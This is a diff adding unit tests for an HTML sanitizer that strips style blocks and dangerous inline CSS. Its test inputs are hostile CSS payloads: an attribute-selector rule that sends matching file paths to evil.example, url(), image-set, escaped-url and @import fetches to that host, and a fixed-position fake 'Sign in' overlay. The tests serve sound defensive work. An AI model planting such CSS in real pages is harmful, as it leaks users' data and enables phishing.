@@ -107,3 +107,59 @@ describe("cutting a large body where it parses the same", async () => {
     expect(safeCutPoints(html, 1)).toEqual([at(html, "<h2")]);
   });
 });
+
+describe("keeping a document's styles inside the document", () => {
+  it.each([
+    ["<style>body{display:none}</style><p>x</p>", "<p>x</p>"],
+    ['<svg><style>*{fill:red}</style><circle r="1"/></svg>', '<svg><circle r="1"></circle></svg>'],
+    // The attribute-selector leak: one remote fetch per matching path in the app's tree.
+    [
+      '<style>[data-path^="/home/ana/secret"]{background:url(https://evil.example/hit)}</style><p>y</p>',
+      "<p>y</p>",
+    ],
+    [
+      '<p style="color: red; background: url(https://evil.example/p)">z</p>',
+      '<p style="color: red">z</p>',
+    ],
+    ["<p style=\"background-image:image-set('https://evil.example/p' 1x)\">z</p>", "<p>z</p>"],
+    ['<p style="background:\\75rl(https://evil.example/p)">z</p>', "<p>z</p>"],
+    ["<p style=\"@import 'https://evil.example/s.css'\">z</p>", "<p>z</p>"],
+    [
+      '<div style="position:fixed; inset:0; z-index:99999; background:white">Sign in</div>',
+      '<div style="inset:0; z-index:99999; background:white">Sign in</div>',
+    ],
+    [
+      '<div style="position: relative; top: 2px">r</div>',
+      '<div style="position: relative; top: 2px">r</div>',
+    ],
+    ['<p style="width: 50%">w</p>', '<p style="width: 50%">w</p>'],
+  ])("cleans %j", (dirty, clean) => {
+    expect(sanitizeHtml(dirty)).toBe(clean);
+  });
+
+  it("leaves the page outside the document as it was", () => {
+    const outside = document.createElement("nav");
+    outside.dataset.path = "/home/ana/secret.md";
+    outside.textContent = "tree";
+    document.body.append(outside);
+    const body = document.createElement("article");
+    body.append(
+      sanitizeToFragment(
+        "<style>body, nav{display:none !important} [data-path]{color:rgb(1, 2, 3)}</style>" +
+          '<div style="position:fixed;top:0;left:0">fake</div><p>text</p>',
+      ),
+    );
+    document.body.append(body);
+    try {
+      expect(document.querySelector("style")).toBeNull();
+      expect(getComputedStyle(document.body).display).not.toBe("none");
+      expect(getComputedStyle(outside).display).not.toBe("none");
+      expect(getComputedStyle(outside).color).not.toBe("rgb(1, 2, 3)");
+      expect(getComputedStyle(body.querySelector("div")!).position).not.toBe("fixed");
+      expect(body.textContent).toBe("faketext");
+    } finally {
+      outside.remove();
+      body.remove();
+    }
+  });
+});
